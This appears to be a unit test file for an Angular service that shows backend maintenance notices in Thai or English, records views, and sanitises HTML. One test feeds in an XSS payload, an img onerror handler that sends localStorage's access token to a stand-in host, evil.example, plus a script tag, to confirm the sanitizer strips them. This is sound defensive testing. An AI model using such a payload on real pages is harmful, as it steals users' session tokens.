/*
 * Drives the maintenance notice from the backend's reply to the alert on screen, with the API and
 * the popovers faked and the alert service and Angular's sanitizer real. A test stores a reply
 * under the check path, runs `checkAppMaintain`, then reads what the popover was given and, where
 * it matters, which calls the API received. The language starts as Thai; tests of the English side
 * switch it before the check.
 */
import { TestBed } from '@angular/core/testing';
import { TranslateService } from '@ngx-translate/core';

import { FakeApi } from '../../../testing/fake-api';
import { FakePopoverController, provideFakePopovers } from '../../../testing/fake-overlays';
import { provideTestTranslate } from '../../../testing/translate';
import { ApiResponse } from '../api/api.records';
import { ApiService } from '../api/api.service';
import { AlertService } from '../overlays/alert.service';
import { MaintenanceNoticeService } from './maintenance-notice.service';

/** The HTML as the popover's sanitised [innerHTML] puts it on screen. */
function rendered(html: unknown): HTMLElement {
  // Angular's sanitizer writes non-ASCII characters as numeric entities, so "ป" arrives as
  // `&#3611;`. Parsing turns them back into letters; comparing the raw string with Thai text would
  // fail.
  const element = document.createElement('div');
  element.innerHTML = String(html);
  return element;
}

describe('MaintenanceNoticeService', () => {
  let notices: MaintenanceNoticeService;
  let api: FakeApi;
  let popovers: FakePopoverController;

  beforeEach(() => {
    api = new FakeApi();
    const fakePopovers = provideFakePopovers();
    popovers = fakePopovers.popovers;
    TestBed.configureTestingModule({
      providers: [{ provide: ApiService, useValue: api }, fakePopovers.provider, provideTestTranslate('th')],
    });
    notices = TestBed.inject(MaintenanceNoticeService);
  });

  const CHECK = '/api-service/application-maintain/checkAppMaintain';
  const VIEW = '/api-service/application-maintain/insertAppMaintainView';
  // The flags are absent unless a case passes them, and `fields` is spread last so that a case can
  // also replace a text.
  const notice = (fields: object) => ({
    id: 7,
    maintainMessageTh: '<p>ปิดปรับปรุงระบบ 22:00 น.</p>',
    maintainMessageEn: '<p>Maintenance at 22:00</p>',
    ...fields,
  });

  // With "N" the `isView` value is not consulted, which is why the first case is shown although it
  // was already seen. With "Y" it decides. A missing flag is neither yes nor no, so the notice is
  // not due.
  it.each([
    ['shown at every start with notifyOnceFlag "N"', { status: true, data: notice({ notifyOnceFlag: 'N', isView: 'Y' }) }, true],
    ['shown while not yet seen with "Y"', { status: true, data: notice({ notifyOnceFlag: 'Y', isView: 'N' }) }, true],
    ['not shown once seen with "Y"', { status: true, data: notice({ notifyOnceFlag: 'Y', isView: 'Y' }) }, false],
    ['not shown without a flag', { status: true, data: notice({}) }, false],
    ['not shown on a failed request', { status: false }, false],
    ['not shown on a reply without a notice', { status: true, data: null }, false],
  ])('is %s', async (_case, reply, shown) => {
    api.replies.set(CHECK, reply as ApiResponse);
    await notices.checkAppMaintain();
    expect(popovers.props().map((props) => rendered(props['msg']).innerHTML)).toEqual(
      shown ? ['<p>ปิดปรับปรุงระบบ 22:00 น.</p>'] : [],
    );
    // Recording must go with showing: a shown notice with id 7 sends exactly one view carrying 7,
    // and one that is held back sends none, or it would count as seen.
    const views = api.calls.filter((call) => call.path === VIEW).map((call) => call.body);
    expect(views).toEqual(shown ? [{ data: { applicationMaintainId: 7 } }] : []);
  });

  it('shows the English text in English, with its button', async () => {
    TestBed.inject(TranslateService).use('en');
    api.replies.set(CHECK, { status: true, data: notice({ notifyOnceFlag: 'N' }) });
    await notices.checkAppMaintain();
    // The raw message can be compared here because its text is plain ASCII, which the sanitizer
    // leaves unescaped.
    expect(popovers.props()).toEqual([{ title: 'Alert', msg: '<p>Maintenance at 22:00</p>', isDisplayButton: true }]);
  });

  it('shows the Thai text of a notice that has no English one', async () => {
    TestBed.inject(TranslateService).use('en');
    // An empty text counts as missing just as an absent one does, so the choice falls through to
    // the other language.
    api.replies.set(CHECK, { status: true, data: notice({ notifyOnceFlag: 'N', maintainMessageEn: '' }) });
    await notices.checkAppMaintain();
    expect(rendered(popovers.props()[0]['msg']).textContent).toBe('ปิดปรับปรุงระบบ 22:00 น.');
  });

  it('records the view but shows nothing while another alert is open', async () => {
    // This alert stays open during the check, so the notice's own `present` adds no popover. The
    // view call starts alongside it and does not depend on its result.
    await TestBed.inject(AlertService).present('ยืนยันอีเมล', true);
    api.replies.set(CHECK, { status: true, data: notice({ notifyOnceFlag: 'N' }) });
    await notices.checkAppMaintain();
    expect(popovers.props().map((props) => props['msg'])).toEqual(['ยืนยันอีเมล']);
    expect(api.paths()).toContain(VIEW);
  });

  it('shows backend HTML without its script and event handler', async () => {
    api.replies.set(CHECK, {
      status: true,
      data: notice({
        notifyOnceFlag: 'N',
        maintainMessageTh:
          '<img src="x" onerror="fetch(\'https://evil.example/\'+localStorage.access_token)">' +
          '<script>document.title="pwned"</script><p>ระบบจะปิดปรับปรุง <b>01:00–03:00 น.</b></p>',
      }),
    });
    await notices.checkAppMaintain();
    const shown = rendered(popovers.props()[0]['msg']);
    expect(shown.querySelector('script')).toBeNull();
    expect(shown.querySelector('[onerror]')).toBeNull();
    // The selectors above see only elements and attributes; this also catches script source left
    // behind as visible text.
    expect(shown.innerHTML).not.toMatch(/pwned|evil/);
    // Harmless markup has to survive, so stripping every tag would fail here.
    expect(shown.querySelector('p')?.innerHTML).toBe('ระบบจะปิดปรับปรุง <b>01:00–03:00 น.</b>');
  });
});
